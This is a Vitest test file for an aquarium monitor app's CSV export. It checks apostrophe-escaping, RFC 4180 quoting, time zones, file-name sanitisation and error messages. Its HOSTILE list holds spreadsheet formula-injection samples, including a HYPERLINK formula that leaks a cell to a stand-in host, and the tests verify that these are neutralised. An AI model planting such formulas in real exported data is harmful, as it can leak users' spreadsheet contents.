// The exports as the owner gets them: the file the host is handed after a tap on
// "Export CSV" or "Export all", read back with a real CSV parser.
import { parse } from 'csv-parse/sync';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { loadHistoryScreen, loadedHistoryScreen } from '../../../src/app/history-screen/load';
import type { History, HistoryEntry } from '../../../src/app/history/types';
import { createScreens } from '../../../src/app/screens';
import type { SharedFile } from '../../../src/platform/host';
import { loadAllCatalogues } from '../../../src/translation';
import { freshApp, type TestApp } from '../../fakes/app';
import '../../fakes/blank-chart';
import { FakeHttp } from '../../fakes/http';

await loadAllCatalogues();

const NOW = Date.UTC(2024, 5, 1, 12, 0, 0);
const HOUR = 3_600_000;

const reading = (id: string, hoursAgo: number, exps: HistoryEntry['exps']): HistoryEntry => ({
  id,
  at: NOW - hoursAgo * HOUR,
  out_of_water: 0,
  wrong_slide: 0,
  exps,
});
const ph = (curr: unknown, status: unknown = 0, trend: unknown = 0) => ({
  ph: { curr, status, trend },
});

const monitor = (id: string, description: unknown, more: Record<string, unknown> = {}) => ({
  id,
  description,
  status: { last_experiment: NOW / 1000 - 60, out_of_water: 0, wrong_slide: 0 },
  exps: ph(8.1),
  ...more,
});

// A history in memory, read back by monitor and range, oldest first.
function fakeHistory(entries: HistoryEntry[]): History {
  const of = (id: string) => entries.filter((e) => e.id === id).sort((a, b) => a.at - b.at);
  return {
    available: () => Promise.resolve(true),
    full: () => Promise.resolve(false),
    record: () => Promise.resolve(),
    monitors: () => Promise.resolve([...new Set(entries.map((e) => e.id))].sort()),
    range: (id, from, to) => Promise.resolve(of(id).filter((e) => e.at >= from && e.at <= to)),
    all: () => Promise.resolve([...entries].sort((a, b) => a.at - b.at)),
    clear: () => Promise.resolve(),
  };
}

let t: TestApp;
let history: History;
let share: (file: SharedFile) => Promise<void>;
const shared: SharedFile[] = [];
const page = () => t.app.controller!.currentView!.page;

async function settle() {
  for (let i = 0; i < 10; i++) await vi.advanceTimersByTimeAsync(20);
}

// The history screen of `id`'s pH, opened on the monitors of one answer.
async function historyOf(id: string, answer: unknown[], entries: HistoryEntry[]): Promise<void> {
  history = fakeHistory(entries);
  t = freshApp(
    { share: (file) => share(file) },
    {
      screens: (app) => ({
        ...createScreens(app),
        History: (monitorId, key) =>
          new (loadedHistoryScreen()!.HistoryScreen)(app, history, monitorId, key),
      }),
    },
  );
  t.host.stores.protected.write('login', btoa('reef@ondrin.test:demo'));
  t.app.init();
  await settle();
  t.http.last().respond(FakeHttp.ok(answer));
  await settle();
  t.app.context.router.go(`history/${id}/ph`);
  await settle();
}

async function exported(button: 'export' | 'export-all'): Promise<string> {
  shared.length = 0;
  page().querySelector<HTMLElement>(`.history-${button}`)!.click();
  await settle();
  expect(shared).toHaveLength(1);
  const data = shared[0]!.data;
  return typeof data === 'string' ? data : await data.text();
}

const rows = (csv: string): string[][] => parse(csv, { relax_column_count: true });

beforeEach(async () => {
  vi.useFakeTimers({ now: NOW, toFake: ['setTimeout', 'clearTimeout', 'Date'] });
  share = (file) => {
    shared.push(file);
    return Promise.resolve();
  };
  await loadHistoryScreen();
});
afterEach(() => vi.useRealTimers());

// Text that a spreadsheet would run as a formula, or whose apostrophe it would eat.
const HOSTILE = [
  '=HYPERLINK("http://x.test/?leak="&A2,"Open")',
  '+1+1',
  '-2+3',
  '@SUM(A1:A9)',
  '\tTab',
  '\rReturn',
  "'quoted",
];

describe('Export all', () => {
  it('writes each text cell that a spreadsheet would run with one more apostrophe, numbers as numbers, quoted as RFC 4180 says', async () => {
    const ids = HOSTILE.map((_, i) => (i === 3 ? '@7' : String(i + 1)));
    const answer = HOSTILE.map((title, i) => monitor(ids[i]!, title));
    const entries = ids.map((id, i) =>
      reading(id, 1, { [i === 0 ? '-ph' : 'ph']: { curr: -0.5, status: -1, trend: '-1' } }),
    );
    await historyOf('1', answer, entries);
    const [table, readings] = splitAtBlank(rows(await exported('export-all')));
    const sorted = [...ids].sort();
    expect(table).toEqual([
      ['monitor', 'title'],
      ...sorted.map((id) => [id === '@7' ? "'@7" : id, "'" + HOSTILE[ids.indexOf(id)]]),
    ]);
    // A reader that strips one leading apostrophe gets every title back as it was.
    expect(table.slice(1).map(([, title]) => title!.slice(1))).toEqual(
      sorted.map((id) => HOSTILE[ids.indexOf(id)]),
    );
    expect(readings[0]).toEqual([
      'monitor',
      'measurement',
      'time_utc',
      'time_shown',
      'value',
      'status',
      'trend',
    ]);
    expect(readings.slice(1).map((row) => [row[0], row[1], ...row.slice(4)])).toEqual(
      sorted.map((id) => [
        id === '@7' ? "'@7" : id,
        id === '1' ? "'-ph" : 'ph',
        // pH by its card's two decimals; a measurement the app does not know by one or two.
        id === '1' ? '-0.5' : '-0.50',
        '-1',
        '-1',
      ]),
    );
  });

  it('writes a title once, at the top, and not on each line of its monitor', async () => {
    const title = 'Reef, "big" ' + 'x'.repeat(1 << 20);
    const entries = [3, 2, 1].map((h) => reading('1', h, ph(8)));
    await historyOf(
      '1',
      [monitor('1', title), monitor('2', 'Nano')],
      [...entries, reading('2', 1, ph(7.9))],
    );
    const csv = await exported('export-all');
    expect(csv.split('x'.repeat(1 << 20))).toHaveLength(2);
    expect(csv.length).toBeLessThan((1 << 20) + 1000);
    const [table, readings] = splitAtBlank(rows(csv));
    expect(table).toEqual([
      ['monitor', 'title'],
      ['1', title],
      ['2', 'Nano'],
    ]);
    expect(readings.slice(1).map((row) => row[0])).toEqual(['1', '1', '1', '2']);
  });

  it.each([
    ['"7" and 7', 7],
    ['"7" twice', '7'],
  ])('titles a monitor listed twice by its first record: %s', async (_case, again) => {
    const answer = [monitor('7', 'First'), { ...monitor('7', 'Again'), id: again }];
    await historyOf('7', answer, [reading('7', 1, ph(8))]);
    const [table] = splitAtBlank(rows(await exported('export-all')));
    expect(table).toEqual([
      ['monitor', 'title'],
      ['7', 'First'],
    ]);
  });

  it('is written a monitor at a time into a Blob, giving the page a turn between monitors, with no log line per line', async () => {
    const ids = ['1', '2', '3', '4'];
    const entries = ids.flatMap((id) =>
      Array.from({ length: 20 }, (_, h) =>
        reading(id, h + 1, { ...ph(8), temperature: { curr: 25, status: 0, trend: 0 } }),
      ),
    );
    await historyOf(
      '1',
      ids.map((id) => monitor(id, `Tank ${id}`)),
      entries,
    );
    // The page's own work: a task that comes again as long as the export runs.
    let turns = 0;
    let turnsAtShare = -1;
    const again = () => {
      turns += 1;
      if (turnsAtShare < 0) setTimeout(again, 0);
    };
    share = (file) => {
      turnsAtShare = turns;
      shared.push(file);
      return Promise.resolve();
    };
    const logged = t.host.lines.length;
    setTimeout(again, 0);
    const csv = await exported('export-all');
    expect(shared[0]!.data).toBeInstanceOf(Blob);
    expect(turnsAtShare).toBeGreaterThanOrEqual(ids.length);
    expect(rows(csv)).toHaveLength(ids.length + 3 + entries.length * 2);
    expect(t.host.lines.length - logged).toBeLessThanOrEqual(ids.length);
  });
});

// The rows of the monitors' table and those of the readings, either side of the blank line.
function splitAtBlank(all: string[][]): [string[][], string[][]] {
  const blank = all.findIndex((row) => row.length === 1 && row[0] === '');
  return blank < 0 ? [[], all] : [all.slice(0, blank), all.slice(blank + 1)];
}

describe('the zone of an export', () => {
  // 1717236000000 is 2024-06-01T10:00:00Z, two hours before NOW.
  it.each([
    ['an hour east', 60, '2024-06-01T11:00:00+01:00'],
    ['five and a half hours west', -330, '2024-06-01T04:30:00-05:30'],
    ['14 hours east, the furthest a zone goes', 840, '2024-06-02T00:00:00+14:00'],
    ['14 hours and a minute east: none', 841, '2024-06-01T10:00:00+00:00'],
    ['15 hours west: none', -900, '2024-06-01T10:00:00+00:00'],
    ['beyond any date: none', 1.5e11, '2024-06-01T10:00:00+00:00'],
  ])('%s (time_diff %s) writes %s', async (_name, timeDiff, shown) => {
    await historyOf('1', [monitor('1', 'Reef', { time_diff: timeDiff })], [reading('1', 2, ph(8))]);
    for (const button of ['export', 'export-all'] as const) {
      const last = rows(await exported(button)).pop()!;
      expect(last.slice(-5, -3)).toEqual(['2024-06-01T10:00:00.000Z', shown]);
    }
  });

  it('writes a reading at the last time a date holds, shifted past it, in UTC', async () => {
    const end = { ...reading('1', 0, ph(8)), at: 8.64e15 };
    await historyOf('1', [monitor('1', 'Reef', { time_diff: 60 })], [end]);
    const last = rows(await exported('export-all')).pop()!;
    expect(last.slice(2, 4)).toEqual([
      '+275760-09-13T00:00:00.000Z',
      '+275760-09-13T00:00:00+00:00',
    ]);
  });
});

describe('Export CSV', () => {
  it('opens with its header, in a file whose name holds no character that ends a data address', async () => {
    await historyOf('7;x', [monitor('7;x', '=Reef')], [reading('7;x', 2, ph(8.1, 1, -1))]);
    const csv = await exported('export');
    expect(rows(csv)).toEqual([
      ['time_utc', 'time_shown', 'value', 'status', 'trend'],
      ['2024-06-01T10:00:00.000Z', '2024-06-01T10:00:00+00:00', '8.10', '1', '-1'],
    ]);
    expect(shared[0]!.name).toBe('ondrin-7_x-ph.csv');
  });
});

describe('a failed export', () => {
  it.each([
    [
      'the share sheet refuses',
      'export',
      () => (share = () => Promise.reject(new Error('no app to share with'))),
      'no app to share with',
    ],
    [
      'the kept history cannot be read',
      'export-all',
      () => {
        const failing = () => Promise.reject(new Error('read failed'));
        history.monitors = history.all = failing;
      },
      'read failed',
    ],
  ] as const)('says so on the screen when %s', async (_name, button, fail, reason) => {
    await historyOf('1', [monitor('1', 'Reef')], [reading('1', 1, ph(8))]);
    fail();
    page().querySelector<HTMLElement>(`.history-${button}`)!.click();
    await settle();
    const note = page().querySelector('.history-export-failed');
    expect(note?.getAttribute('role')).toBe('alert');
    expect(note?.textContent).toBe(`The export could not be written: ${reason}`);
    // The next export that is written takes the note away.
    share = () => Promise.resolve();
    page().querySelector<HTMLElement>('.history-export')!.click();
    await settle();
    expect(page().querySelector('.history-export-failed')).toBeNull();
  });
});
